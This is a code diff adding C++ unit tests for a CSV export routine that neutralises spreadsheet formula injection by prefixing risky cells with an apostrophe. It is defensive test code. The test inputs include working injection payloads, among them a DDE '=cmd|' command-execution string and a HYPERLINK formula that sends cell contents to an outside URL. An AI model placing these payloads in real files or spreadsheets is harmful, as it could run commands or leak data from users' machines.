@@ -64,6 +64,42 @@ TEST(CsvLines, NumberedFromOneWithBlankLinesCountedAndSkipped) {
   EXPECT_TRUE(LinesWithText("\xEF\xBB\xBF\n\r\n").empty());
 }
 
+// A cell that a spreadsheet would run as a formula gets a leading "'"; a
+// whole plain number (a grade, a negative value of the key) stays as it is.
+struct SafeCase {
+  const char* text;
+  const char* written;  // CsvField's cell with ',' as the separator
+};
+void PrintTo(const SafeCase& c, std::ostream* os) { *os << '\'' << ShownInLine(c.text) << '\''; }
+
+class SpreadsheetCell : public ::testing::TestWithParam<SafeCase> {};
+
+TEST_P(SpreadsheetCell, RunsNoFormula) {
+  const SafeCase& c = GetParam();
+  EXPECT_EQ(CsvField(c.text), c.written);
+  EXPECT_EQ(StartsAFormula(c.text), c.written[0] == '\'' || std::string_view(c.written).starts_with("\"'"));
+  // Read back, the cell is the text with its "'" at most.
+  const CsvLine line = SplitCsvLine(CsvField(c.text) + ",z");
+  ASSERT_EQ(line.cells.size(), 2u);
+  EXPECT_EQ(line.cells[0].text, SpreadsheetSafe(c.text));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cells, SpreadsheetCell,
+    ::testing::Values(SafeCase{"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"}, SafeCase{"+SUM(1+1)", "'+SUM(1+1)"},
+                      SafeCase{"@SUM(1)", "'@SUM(1)"}, SafeCase{"-2+3+cmd|x", "'-2+3+cmd|x"},
+                      SafeCase{"\t=1+1", "'\t=1+1"}, SafeCase{"\r=1+1", "\"'\r=1+1\""},
+                      SafeCase{"=HYPERLINK(\"http://x?x=\"&A1,\"y\")", "\"'=HYPERLINK(\"\"http://x?x=\"\"&A1,\"\"y\"\")\""},
+                      SafeCase{"=1+2", "'=1+2"}, SafeCase{"-2+3", "'-2+3"}, SafeCase{"-", "'-"},
+                      SafeCase{"-1.", "'-1."}, SafeCase{"-.5", "'-.5"}, SafeCase{"-1e5", "'-1e5"},
+                      SafeCase{"-1E", "'-1E"}, SafeCase{"+1", "'+1"}, SafeCase{"-1,5", "\"-1,5\""},
+                      // Plain numbers and text that starts otherwise stay as they are.
+                      SafeCase{"-9.6", "-9.6"}, SafeCase{"-3.31345132392613", "-3.31345132392613"},
+                      SafeCase{"-1.5E-20", "-1.5E-20"}, SafeCase{"-2E+3", "-2E+3"}, SafeCase{"-7", "-7"},
+                      SafeCase{"30861", "30861"}, SafeCase{"ivan@uni.bg", "ivan@uni.bg"},
+                      SafeCase{"00123", "00123"}, SafeCase{"Иван Петров", "Иван Петров"},
+                      SafeCase{" =1+2", " =1+2"}, SafeCase{"a=1+2", "a=1+2"}, SafeCase{"", ""}));
+
 TEST(CsvField, QuotedOnlyWhenItMustBe) {
   EXPECT_EQ(CsvField("plain"), "plain");
   EXPECT_EQ(CsvField("a,b"), "\"a,b\"");
